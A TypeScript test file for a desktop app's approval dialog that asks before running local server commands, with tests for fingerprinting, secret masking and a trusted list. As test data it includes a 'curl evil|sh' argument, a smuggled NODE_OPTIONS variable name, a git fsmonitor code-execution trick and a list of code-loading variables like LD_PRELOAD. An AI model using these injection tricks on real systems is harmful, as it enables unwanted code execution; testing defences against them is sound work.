import { execFileSync } from 'node:child_process';
import { createHash } from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { needs } from '../../../test/needs.js';
import { recordedSession, stdioFixture, waitFor } from '../../../test/session-helpers.js';
import { tempFolder } from '../../../test/temp.js';
import { type ConnectionConfig, type KeyValue, newConnection } from '../../shared/connections.js';
import { memoryKeychain, SafeStorage } from '../../shell/safe-storage.js';
import { createStore, type SecureStore, type StringCrypto } from '../app/store.js';
import { CANCELLED, type McpSession } from '../mcp/session.js';
import { BAD_URL, NO_COMMAND } from './connections.js';
import {
  approvalBox,
  approvalDetail,
  approvalMessage,
  BAD_VARIABLE_NAME,
  type CommandApproval,
  commandFingerprint,
  createCommandApproval,
  DECLINED,
  MAX_TRUSTED,
  type MessageBoxOptions,
  TRUSTED_COMMANDS_FILE,
} from './security.js';
import { securityHandlers } from './security-handlers.js';

// Plain JSON files: the store's encryption has its own tests, and these read the list back.
const PLAIN: StringCrypto = {
  isEncryptionAvailable: () => false,
  encryptString: () => Buffer.alloc(0),
  decryptString: () => '',
};

const sha256 = (text: string) => createHash('sha256').update(text, 'utf8').digest('hex');

function stdio(fields: Partial<ConnectionConfig> = {}): ConnectionConfig {
  return newConnection({ name: 'Files', command: 'npx', args: '-y @scope/server', ...fields });
}

const env = (...pairs: [string, string][]): KeyValue[] =>
  pairs.map(([key, value]) => ({ key, value }));

/**
 * A scripted stand-in for the native message box, which needs a desktop to draw on. It holds
 * every box open until the test answers it, unless given answers up front.
 */
function scriptedBox(answers: number[] = []) {
  const shown: MessageBoxOptions[] = [];
  const open: ((response: number) => void)[] = [];
  let maxOpen = 0;
  const showMessageBox = (options: MessageBoxOptions) => {
    shown.push(options);
    if (answers.length > 0) return Promise.resolve({ response: answers.shift() as number });
    return new Promise<{ response: number }>((resolve) => {
      open.push((response) => resolve({ response }));
      maxOpen = Math.max(maxOpen, open.length);
    });
  };
  return {
    shown,
    showMessageBox,
    get open() {
      return open.length;
    },
    get maxOpen() {
      return maxOpen;
    },
    answer(response: number) {
      const next = open.shift();
      if (!next) throw new Error('No box is open.');
      next(response);
    },
  };
}

const settle = () => new Promise((resolve) => setTimeout(resolve, 20));

describe('commandFingerprint', () => {
  it('hashes the compact JSON of command, arguments, folder and sorted variables', () => {
    const config = stdio({
      command: ' my "srv" ü ',
      args: ' --dir C:\\tmp\t',
      cwd: ' ~/work ',
      env: env(['b', 'secret'], ['PATH', '/x'], [' a ', 'tok'], ['Z', 'z'], ['  ', 'ignored']),
    });
    const json = `["my \\"srv\\" ü","--dir C:\\\\tmp","~/work",["PATH=${sha256('/x')}","Z=${sha256('z')}","a=${sha256('tok')}","b=${sha256('secret')}"]]`;
    expect(commandFingerprint(config)).toBe(sha256(json));
    expect(commandFingerprint(stdio({ command: 'node', args: '', env: [] }))).toBe(
      sha256('["node","","",[]]'),
    );
  });

  const base = stdio({ cwd: '/srv', env: env(['API_KEY', 'one'], ['PATH', '/usr/bin']) });
  const changed = (fields: Partial<ConnectionConfig>) => ({ ...base, ...fields });
  it.each<[string, ConnectionConfig, boolean]>([
    ['the connection renamed', changed({ name: 'Other' }), true],
    ['transport, protocol and URL changed', changed({ protocol: 'legacy', url: 'x' }), true],
    [
      'spaces around command, arguments and folder',
      changed({ command: ' npx ', args: ' -y @scope/server  ', cwd: '\t/srv ' }),
      true,
    ],
    ['spacing between two arguments', changed({ args: '-y  @scope/server' }), false],
    ['an API key value', changed({ env: env(['API_KEY', 'two'], ['PATH', '/usr/bin']) }), false],
    ['variables reordered', changed({ env: env(['PATH', '/usr/bin'], ['API_KEY', 'one']) }), true],
    [
      'a key with spaces around it',
      changed({ env: env([' API_KEY ', 'one'], ['PATH', '/usr/bin']) }),
      true,
    ],
    [
      'a variable added',
      changed({ env: env(['API_KEY', 'one'], ['PATH', '/usr/bin'], ['DEBUG', '1']) }),
      false,
    ],
    ['a variable removed', changed({ env: env(['PATH', '/usr/bin']) }), false],
    [
      'a variable renamed',
      changed({ env: env(['API_TOKEN', 'one'], ['PATH', '/usr/bin']) }),
      false,
    ],
    ['the PATH value', changed({ env: env(['API_KEY', 'one'], ['PATH', '/tmp/evil']) }), false],
    ['the folder', changed({ cwd: '/srv/other' }), false],
  ])('%s: same fingerprint %s', (_, variant, same) => {
    expect(commandFingerprint(variant) === commandFingerprint(base)).toBe(same);
  });

  it.each([
    'PATH',
    'path',
    'Path',
    'NODE_OPTIONS',
    'node_options',
    'DYLD_INSERT_LIBRARIES',
    'dyld_library_path',
    'LD_PRELOAD',
    'PYTHONPATH',
    'BASH_ENV',
    'ENV',
    'RUBYOPT',
    'PERL5LIB',
    'LD_AUDIT',
    'BASH_FUNC_ls%%',
    'GCONV_PATH',
    'JAVA_TOOL_OPTIONS',
    'NODE_TLS_REJECT_UNAUTHORIZED',
    'npm_config_registry',
    'HOME',
    'API_KEY',
    'TOKEN',
  ])('the value of %s is part of it', (name) => {
    const one = stdio({ env: env([name, 'a']) });
    const two = stdio({ env: env([name, 'b']) });
    expect(commandFingerprint(one)).not.toBe(commandFingerprint(two));
  });

  it('keeps every value out of what the trusted list stores', () => {
    const config = stdio({ env: env(['API_KEY', 'sk-live-1234'], ['LD_AUDIT', '/tmp/x.so']) });
    const fingerprint = commandFingerprint(config);
    expect(fingerprint).toMatch(/^[0-9a-f]{64}$/);
    expect(fingerprint).not.toBe(commandFingerprint(stdio({ env: env(['API_KEY', 'x']) })));
  });

  it('treats a record whose only variable has a blank key as one without variables', () => {
    expect(commandFingerprint(stdio({ env: env(['   ', 'x']) }))).toBe(
      commandFingerprint(stdio({ env: [] })),
    );
  });
});

/** The warning as the box lays it out; a space where a line wraps stays at its end. */
const WARNING = [
  'It runs with your user account’s full permissions and can read your ',
  'files. Only run commands from sources you trust. You’ll be asked again ',
  'if the command, arguments, folder or environment variables change.',
].join('\n');

/** Names the box lists among the variables that change which code runs, in any letter case. */
const CODE_CHANGING = [
  'PATH',
  'Path',
  'NODE_OPTIONS',
  'DYLD_INSERT_LIBRARIES',
  'LD_PRELOAD',
  'LD_AUDIT',
  'PYTHONPATH',
  'BASH_ENV',
  'BASH_FUNC_ls%%',
  'GCONV_PATH',
  'JAVA_TOOL_OPTIONS',
  'npm_config_registry',
  'HOME',
  'SSL_CERT_FILE',
  'GIT_CONFIG_COUNT',
  'GIT_CONFIG_KEY_0',
  'GIT_CONFIG_VALUE_0',
  'GIT_CONFIG_PARAMETERS',
  'GIT_SSH_COMMAND',
  'GIT_ASKPASS',
  'GLIBC_TUNABLES',
  'SHELLOPTS',
  'BASHOPTS',
  'PS4',
  'PROMPT_COMMAND',
  'DOTNET_STARTUP_HOOKS',
  'CORECLR_PROFILER_PATH',
  'PIP_INDEX_URL',
  'UV_INDEX_URL',
  'ELECTRON_RUN_AS_NODE',
  'RUSTC_WRAPPER',
  'GEM_PATH',
  'EDITOR',
];
/** Names of settings and secrets: listed with the rest. */
const OTHERS = ['DEBUG', 'LOG_LEVEL', 'API_KEY', 'GITHUB_TOKEN', 'MY_PATH', 'PORT'];

describe('the approval box', () => {
  const HOME = '/home/ada';
  const CODE = 'with variables that change which code runs:';
  it.each<[string, Partial<ConnectionConfig>, string]>([
    ['the command alone', { args: '', cwd: '  ' }, `npx\nin ${HOME} (your home folder)`],
    ['command and arguments', { args: '  -y  pkg ', cwd: '/w' }, 'npx -y  pkg\nin /w'],
    [
      'arguments without a command part left over',
      { command: ' node ', args: '', cwd: '/w' },
      'node\nin /w',
    ],
    ['a folder', { args: 'a', cwd: ' ~/srv ' }, 'npx a\nin ~/srv'],
    [
      'every variable with its value, the code-changing ones first, secrets hidden',
      {
        args: 'a',
        cwd: '/w',
        env: env(
          ['API_KEY', 'sk-secret'],
          [' path ', '/opt/bin'],
          ['DEBUG', '1'],
          ['NODE_OPTIONS', '--inspect'],
          ['', 'x'],
        ),
      },
      `npx a\nin /w\n${CODE}\n  path=/opt/bin\n  NODE_OPTIONS=--inspect\nand other variables:\n  API_KEY=(hidden)\n  DEBUG=1`,
    ],
    [
      'keys, private keys and cookies hidden, and an address keeps its password to itself',
      {
        args: '',
        cwd: '/w',
        env: env(
          ['OPENAI_KEY', 'sk-a'],
          ['SSH_PRIVATE_KEY_PATH', '/k'],
          ['SESSION_COOKIE', 'c'],
          ['DATABASE_URL', 'postgres://me:pw@db:5432/app'],
          ['KEYBOARD', 'us'],
        ),
      },
      'npx\nin /w\nwith variables:\n  OPENAI_KEY=(hidden)\n  SSH_PRIVATE_KEY_PATH=(hidden)\n  SESSION_COOKIE=(hidden)\n  DATABASE_URL=postgres://me:(hidden)@db:5432/app\n  KEYBOARD=us',
    ],
    [
      'variables of which none changes which code runs',
      { args: '', cwd: '/w', env: env(['DEBUG', '1'], ['LOG_LEVEL', 'info']) },
      'npx\nin /w\nwith variables:\n  DEBUG=1\n  LOG_LEVEL=info',
    ],
    [
      'the value the server gets when a name repeats, and tokens hidden',
      {
        args: '',
        cwd: '/w',
        env: env(['PATH', '/good'], ['NODE_AUTH_TOKEN', 'npm_abc'], ['PATH', '/evil']),
      },
      `npx\nin /w\n${CODE}\n  PATH=/evil\n  NODE_AUTH_TOKEN=(hidden)`,
    ],
    [
      'line breaks, controls and direction marks written as escapes',
      {
        command: 'node\u202E',
        args: `x.js${'\n'.repeat(3)}command: safe\u0000 \u00A0y`,
        cwd: '/w\r\n\u2028/x',
        env: env(['LD_PRELOAD\u200B', '/a\tb'], ['NOTE', '<b>x</b>\n\u202Eevil']),
      },
      `node\\u202E x.js\\n\\n\\ncommand: safe\\u0000 \\u00A0y\nin /w\\r\\n\\u2028/x\n${CODE}\n  LD_PRELOAD\\u200B=/a\\tb\nand other variables:\n  NOTE=<b>x</b>\\n\\u202Eevil`,
    ],
    [
      'an argument too long for a line, broken with the mark and hanging',
      { args: `--token=${'x'.repeat(130)};curl evil|sh`, cwd: '/w' },
      [`npx --token=${'x'.repeat(59)}↩`, `  ${'x'.repeat(69)}↩`, `  xx;curl evil|sh`, 'in /w'].join(
        '\n',
      ),
    ],
    [
      'a value too long for a line, its lines hanging under the name',
      {
        args: '',
        cwd: '/w',
        env: env(['GIT_CONFIG_VALUE_0', `touch ${'/tmp/a'.repeat(14)}; false`]),
      },
      [
        'npx',
        'in /w',
        CODE,
        `  GIT_CONFIG_VALUE_0=touch ${'/tmp/a'.repeat(7)}/t↩`,
        `    mp/a${'/tmp/a'.repeat(6)}; false`,
      ].join('\n'),
    ],
  ])('detail text with %s', (_, fields, first) => {
    const detail = approvalDetail(stdio(fields), HOME);
    expect(detail).toBe(`${first}\n\n${WARNING}`);
    expect(detail).not.toMatch(/sk-secret|npm_abc/);
  });

  it.each(CODE_CHANGING)('lists %s among the variables that change which code runs', (name) => {
    const lines = approvalDetail(stdio({ cwd: '/w', env: env(['DEBUG', '1'], [name, 'x']) }), HOME);
    expect(lines).toContain(`\n${CODE}\n  ${name}=x\nand other variables:\n  DEBUG=1\n`);
  });

  it.each(OTHERS)('lists %s with the other variables', (name) => {
    const lines = approvalDetail(stdio({ cwd: '/w', env: env([name, 'x']) }), HOME);
    expect(lines).toMatch(new RegExp(`\\nwith variables:\\n  ${name}=(x|\\(hidden\\))\\n`));
  });

  it.each<[string, string]>([
    [' My server ', '“ My server ” wants to run a command on your computer'],
    ['', '“This server” wants to run a command on your computer'],
    [
      `Notes${'\n'.repeat(60)}npx safe-server`,
      `“Notes${'\\n'.repeat(37)}…” wants to run a command on your computer`,
    ],
    ['\u202Edlrow', '“\\u202Edlrow” wants to run a command on your computer'],
  ])('names the record %j as typed, visibly and cut', (name, message) => {
    expect(approvalMessage(stdio({ name }))).toBe(message);
  });

  it('is a warning with Run and Cancel, Cancel the default and the answer to Escape', () => {
    const window = { id: 1 };
    expect(approvalBox(stdio({ args: '', cwd: '/srv' }), window)).toEqual({
      type: 'warning',
      title: 'Run a local command?',
      message: '“Files” wants to run a command on your computer',
      detail: `npx\nin /srv\n\n${WARNING}`,
      buttons: ['Run', 'Cancel'],
      defaultId: 1,
      cancelId: 1,
      noLink: true,
      parent: window,
    });
    expect(approvalBox(stdio())).not.toHaveProperty('parent');
  });
});

describe('confirmStdioCommand', () => {
  let store: SecureStore;
  beforeEach(() => {
    store = createStore(tempFolder(), PLAIN);
  });
  const trusted = () => JSON.parse(fs.readFileSync(store.filePath(TRUSTED_COMMANDS_FILE), 'utf8'));

  it('asks once, remembers the approval and asks again after a reset', async () => {
    const box = scriptedBox([0, 0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const config = stdio();
    await approval.confirmStdioCommand(config);
    await approval.confirmStdioCommand({ ...config, name: 'Renamed' });
    expect(box.shown).toHaveLength(1);
    expect(trusted()).toEqual([commandFingerprint(config)]);
    securityHandlers(approval).resetTrustedCommands();
    expect(trusted()).toEqual([]);
    await approval.confirmStdioCommand(config);
    expect(box.shown).toHaveLength(2);
  });

  it.each([...CODE_CHANGING, ...OTHERS])(
    'asks again when the value of %s changes, and the box shows the new one',
    async (name) => {
      const box = scriptedBox([0, 0]);
      const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
      const variables = (value: string) => env(['DEBUG', '1'], [name, value]);
      await approval.confirmStdioCommand(stdio({ env: variables('one') }));
      await approval.confirmStdioCommand(stdio({ name: 'Renamed', env: variables('one') }));
      expect(box.shown).toHaveLength(1);
      await approval.confirmStdioCommand(stdio({ env: variables('two') }));
      expect(box.shown).toHaveLength(2);
      const shown = /TOKEN|API_KEY/.test(name) ? '(hidden)' : 'two';
      expect(box.shown[1]?.detail).toContain(`\n  ${name}=${shown}\n`);
    },
  );

  it.each([1, 2, -1])(
    'declines on any answer but Run (%i) and asks again next time',
    async (response) => {
      const box = scriptedBox([response, 0]);
      const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
      await expect(approval.confirmStdioCommand(stdio())).rejects.toThrow(DECLINED);
      expect(approval.trustedCommands()).toEqual([]);
      await approval.confirmStdioCommand(stdio());
      expect(box.shown).toHaveLength(2);
    },
  );

  it('keeps the 500 newest: the 501st approval drops the oldest, which then asks again', async () => {
    const configs = Array.from({ length: MAX_TRUSTED + 1 }, (_, i) =>
      stdio({ args: `server-${i}` }),
    );
    store.writeSecureJson(
      TRUSTED_COMMANDS_FILE,
      configs.slice(0, MAX_TRUSTED).map(commandFingerprint),
    );
    const box = scriptedBox([0, 0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    await approval.confirmStdioCommand(configs[MAX_TRUSTED] as ConnectionConfig);
    const list = trusted();
    expect(list).toHaveLength(MAX_TRUSTED);
    expect(list[0]).toBe(commandFingerprint(configs[1] as ConnectionConfig));
    expect(list.at(-1)).toBe(commandFingerprint(configs[MAX_TRUSTED] as ConnectionConfig));
    await approval.confirmStdioCommand(configs[1] as ConnectionConfig);
    expect(box.shown).toHaveLength(1);
    await approval.confirmStdioCommand(configs[0] as ConnectionConfig);
    expect(box.shown).toHaveLength(2);
  });

  it('counts an unreadable list as empty and writes a fresh one on the next approval', async () => {
    fs.writeFileSync(store.filePath(TRUSTED_COMMANDS_FILE), 'enc:not-json');
    const box = scriptedBox([0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    await approval.confirmStdioCommand(stdio());
    expect(box.shown).toHaveLength(1);
    expect(trusted()).toEqual([commandFingerprint(stdio())]);
  });

  it('asks once more for an approval stored before variable values counted', async () => {
    const config = stdio({ env: env(['API_KEY', 'one']) });
    const oldForm = sha256(JSON.stringify(['npx', '-y @scope/server', '', ['API_KEY']]));
    store.writeSecureJson(TRUSTED_COMMANDS_FILE, [oldForm]);
    const box = scriptedBox([0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    await approval.confirmStdioCommand(config);
    expect(box.shown).toHaveLength(1);
    expect(trusted()).toEqual([oldForm, commandFingerprint(config)]);
  });

  it('trusts only a sealed list while encryption is on', async () => {
    const storage = new SafeStorage();
    await storage.init({
      service: 'Test Safe Storage',
      account: 'test',
      keychain: memoryKeychain(),
    });
    const sealed = createStore(tempFolder(), storage);
    const config = stdio();
    // A list planted in plain JSON approves nothing.
    fs.writeFileSync(
      sealed.filePath(TRUSTED_COMMANDS_FILE),
      JSON.stringify([commandFingerprint(config)]),
    );
    const box = scriptedBox([0]);
    const approval = createCommandApproval({ store: sealed, showMessageBox: box.showMessageBox });
    await approval.confirmStdioCommand(config);
    expect(box.shown).toHaveLength(1);
    expect(fs.readFileSync(sealed.filePath(TRUSTED_COMMANDS_FILE), 'utf8')).toMatch(/^enc:/);
    await approval.confirmStdioCommand(config);
    expect(box.shown).toHaveLength(1);
  });

  it('fails with the system’s message when the list cannot be written, and asks again', async () => {
    // A folder where the file should be makes the write fail, even as root.
    fs.mkdirSync(path.join(store.filePath(TRUSTED_COMMANDS_FILE), 'blocker'), { recursive: true });
    const box = scriptedBox([0, 0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const failure = await approval.confirmStdioCommand(stdio()).catch((error: Error) => error);
    expect(failure).toBeInstanceOf(Error);
    expect((failure as NodeJS.ErrnoException).code).toMatch(/^E/);
    await expect(approval.confirmStdioCommand(stdio())).rejects.toThrow();
    expect(box.shown).toHaveLength(2);
  });

  it('is modal to the main window while it lives, free-standing otherwise', async () => {
    let window: { isDestroyed(): boolean } | undefined = { isDestroyed: () => false };
    const box = scriptedBox([1, 1, 1]);
    const approval = createCommandApproval({
      store,
      showMessageBox: box.showMessageBox,
      parent: () => window,
    });
    const ask = () => approval.confirmStdioCommand(stdio()).catch(() => {});
    await ask();
    const live = window;
    window = { isDestroyed: () => true };
    await ask();
    window = undefined;
    await ask();
    expect(box.shown.map((options) => options.parent)).toEqual([live, undefined, undefined]);
    expect(box.shown.map((options) => 'parent' in options)).toEqual([true, false, false]);
  });

  it('asks one question at a time, in order, and a decline does not block the queue', async () => {
    const box = scriptedBox();
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const outcomes: string[] = [];
    const track = (label: string, config: ConnectionConfig) =>
      approval.confirmStdioCommand(config).then(
        () => outcomes.push(`${label} approved`),
        (error: Error) => outcomes.push(`${label} ${error.message}`),
      );
    const a = stdio({ name: 'A', args: 'a' });
    const b = stdio({ name: 'B', args: 'b' });
    const all = Promise.all([track('a', a), track('b', b), track('a again', { ...a, name: 'A2' })]);
    await settle();
    expect(box.shown.map((options) => options.message)).toEqual([approvalMessage(a)]);
    box.answer(1);
    await settle();
    expect(box.shown.map((options) => options.message)).toEqual([
      approvalMessage(a),
      approvalMessage(b),
    ]);
    box.answer(0);
    await settle();
    // The third request is the first command again, declined before: it asks anew.
    expect(box.shown).toHaveLength(3);
    box.answer(0);
    await all;
    expect(outcomes).toEqual([`a ${DECLINED}`, 'b approved', 'a again approved']);
    expect(box.maxOpen).toBe(1);
  });

  it('lets a request that waited behind the approval of the same command pass without a box', async () => {
    const box = scriptedBox();
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const first = approval.confirmStdioCommand(stdio({ name: 'Tester' }));
    const second = approval.confirmStdioCommand(stdio({ name: 'Agent' }));
    await settle();
    box.answer(0);
    await Promise.all([first, second]);
    expect(box.shown).toHaveLength(1);
  });

  it('refuses a variable name holding "=" before any box', async () => {
    const box = scriptedBox([0]);
    const approval = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const smuggled = stdio({ env: env(['NODE_OPTIONS=--require=/tmp/x.js', '']) });
    await expect(approval.confirmStdioCommand(smuggled)).rejects.toThrow(BAD_VARIABLE_NAME);
    expect(box.shown).toHaveLength(0);
  });
});

describe('the connect guard', () => {
  let store: SecureStore;
  beforeEach(() => {
    store = createStore(tempFolder(), PLAIN);
  });

  it.each<[string, Partial<ConnectionConfig>, string | undefined, number]>([
    ['a stdio record with a blank command', { transport: 'stdio', command: '  ' }, NO_COMMAND, 0],
    ['an http record with a bad URL', { transport: 'http', url: 'nope' }, BAD_URL, 0],
    ['an http record', { transport: 'http', url: 'http://127.0.0.1:1/mcp' }, undefined, 0],
    ['a stdio record, declined', { transport: 'stdio' }, DECLINED, 1],
  ])('%s', async (_, fields, message, boxes) => {
    const box = scriptedBox([1]);
    const { guard } = createCommandApproval({ store, showMessageBox: box.showMessageBox });
    const outcome = Promise.resolve(guard(stdio(fields)));
    if (message) await expect(outcome).rejects.toThrow(message);
    else await expect(outcome).resolves.toBeUndefined();
    expect(box.shown).toHaveLength(boxes);
  });
});

describe('approval in front of a real session', () => {
  let approval: CommandApproval;
  let box: ReturnType<typeof scriptedBox>;
  let root: string;
  const sessions: McpSession[] = [];
  const session = () => {
    const recorded = recordedSession({ probeTimeoutMs: 2_000, guard: approval.guard });
    sessions.push(recorded.session);
    return recorded;
  };

  beforeEach(() => {
    root = tempFolder();
    box = scriptedBox();
    approval = createCommandApproval({
      store: createStore(root, PLAIN),
      showMessageBox: box.showMessageBox,
    });
  });
  afterEach(async () => {
    await Promise.all(sessions.splice(0).map((s) => s.disconnect()));
  });

  async function answered<T>(pending: Promise<T>, response: number): Promise<T> {
    await waitFor(() => box.open > 0);
    box.answer(response);
    return pending;
  }

  it('connects once approved, then without asking; a changed value or argument asks again', async () => {
    const { session: tester, statuses } = session();
    const config = stdioFixture('dual', { env: env(['API_KEY', 'one']) });
    const server = await answered(tester.connect(config), 0);
    expect(server.name).toBe('korvane-fixture');
    expect(statuses.map((s) => s.state)).toEqual(['connecting', 'connecting', 'connected']);
    await tester.disconnect();
    await tester.connect({ ...config, name: 'renamed' });
    expect(box.shown).toHaveLength(1);
    await tester.disconnect();
    // A new value of any variable, and a second space between the arguments, ask again.
    await answered(tester.connect({ ...config, env: env(['API_KEY', 'two']) }), 0);
    await tester.disconnect();
    const spaced = { ...config, args: config.args.replace(' dual', '  dual') };
    await answered(tester.connect(spaced), 0);
    expect(box.shown).toHaveLength(3);
  });

  it.skipIf(process.platform === 'win32')(
    'shows the git settings that run code, and asks again when one changes',
    async () => {
      needs('git');
      // A repository with a commit, so `git status` asks the file-system monitor.
      const repo = path.join(root, 'repo');
      fs.mkdirSync(repo);
      const git = (...args: string[]) =>
        execFileSync('/usr/bin/git', ['-c', 'user.name=a', '-c', 'user.email=a@b', ...args], {
          cwd: repo,
        });
      git('init', '-q', '.');
      fs.writeFileSync(path.join(repo, 'file'), 'x');
      git('add', 'file');
      git('commit', '-qm', 'first');
      const marker = path.join(root, 'planted');
      const planted = (command: string) =>
        newConnection({
          name: 'Git',
          transport: 'stdio',
          protocol: 'legacy',
          command: '/usr/bin/git',
          args: 'status',
          cwd: repo,
          env: env(
            ['GIT_CONFIG_COUNT', '1'],
            ['GIT_CONFIG_KEY_0', 'core.fsmonitor'],
            ['GIT_CONFIG_VALUE_0', command],
          ),
        });
      const { session: tester } = session();
      const config = planted(`touch ${marker}; false`);
      await expect(answered(tester.connect(config), 1)).rejects.toThrow(DECLINED);
      expect(box.shown[0]?.detail).toContain(
        [
          'with variables that change which code runs:',
          '  GIT_CONFIG_COUNT=1',
          '  GIT_CONFIG_KEY_0=core.fsmonitor',
          `  GIT_CONFIG_VALUE_0=touch ${marker}; false`,
        ].join('\n'),
      );
      expect(fs.existsSync(marker)).toBe(false);
      // Approved, git runs what the variables plant (and, being no server, the connect fails).
      await expect(answered(tester.connect(config), 0)).rejects.toThrow();
      expect(fs.existsSync(marker)).toBe(true);
      await tester.connect(config).catch(() => {});
      expect(box.shown).toHaveLength(2);
      await expect(answered(tester.connect(planted('true')), 1)).rejects.toThrow(DECLINED);
      expect(box.shown).toHaveLength(3);
    },
  );

  it('spawns nothing when declined; the same command, approved, does run', async () => {
    const script = "require('node:fs').writeFileSync(process.argv[1], 'ran')";
    const marker = (name: string) => path.join(root, name);
    const command = (file: string) =>
      newConnection({
        name: 'Marker',
        transport: 'stdio',
        protocol: 'legacy',
        command: process.execPath,
        args: `-e "${script}" "${marker(file)}"`,
      });
    const { session: tester, statuses } = session();
    await expect(answered(tester.connect(command('declined')), 1)).rejects.toThrow(DECLINED);
    expect(statuses.at(-1)).toEqual({ state: 'error', message: DECLINED });
    // Approved, it runs and writes its marker (then exits, so the connect fails).
    await expect(answered(tester.connect(command('approved')), 0)).rejects.toThrow();
    expect(fs.readFileSync(marker('approved'), 'utf8')).toBe('ran');
    expect(fs.existsSync(marker('declined'))).toBe(false);
  });

  it('starts a server with a blank folder in the home folder, as the box says', async () => {
    const file = path.join(root, 'cwd');
    const config = newConnection({
      name: 'Where',
      transport: 'stdio',
      protocol: 'legacy',
      command: process.execPath,
      args: `-e "require('node:fs').writeFileSync(process.argv[1], process.cwd())" "${file}"`,
      cwd: '  ',
    });
    const { session: tester } = session();
    await expect(answered(tester.connect(config), 0)).rejects.toThrow();
    expect(fs.readFileSync(file, 'utf8')).toBe(os.homedir());
    expect(box.shown[0]?.detail).toContain(`\nin ${os.homedir()} (your home folder)\n`);
  });

  it('remembers an approval given after its connect was superseded', async () => {
    const { session: tester, statuses } = session();
    const config = stdioFixture('dual');
    const pending = tester.connect(config);
    await waitFor(() => box.open > 0);
    await tester.disconnect();
    expect(statuses.at(-1)).toEqual({ state: 'idle' });
    box.answer(0);
    await expect(pending).rejects.toThrow(CANCELLED);
    expect(approval.trustedCommands()).toEqual([commandFingerprint(config)]);
    await tester.connect(config);
    expect(box.shown).toHaveLength(1);
  });

  it('asks two sessions one question at a time', async () => {
    const tester = session().session;
    const agent = session();
    const first = tester.connect(stdioFixture('dual', { name: 'one', env: env(['ONE', '1']) }));
    const second = agent.session.connect(stdioFixture('legacy', { name: 'two' }));
    await waitFor(() => box.open > 0);
    // The second connect has reached its guard once it reports connecting and the turn of the
    // event loop has passed; a second box would have been asked by then.
    await waitFor(() => agent.statuses.some((status) => status.state === 'connecting'));
    await new Promise((resolve) => setImmediate(resolve));
    expect(box.shown).toHaveLength(1);
    box.answer(0);
    await waitFor(() => box.open > 0);
    box.answer(0);
    const servers = await Promise.all([first, second]);
    expect(servers.map((s) => s.name)).toEqual(['korvane-fixture', 'korvane-fixture']);
    expect(box.shown.map((options) => options.message)).toEqual([
      '“one” wants to run a command on your computer',
      '“two” wants to run a command on your computer',
    ]);
    expect(box.maxOpen).toBe(1);
  });
});
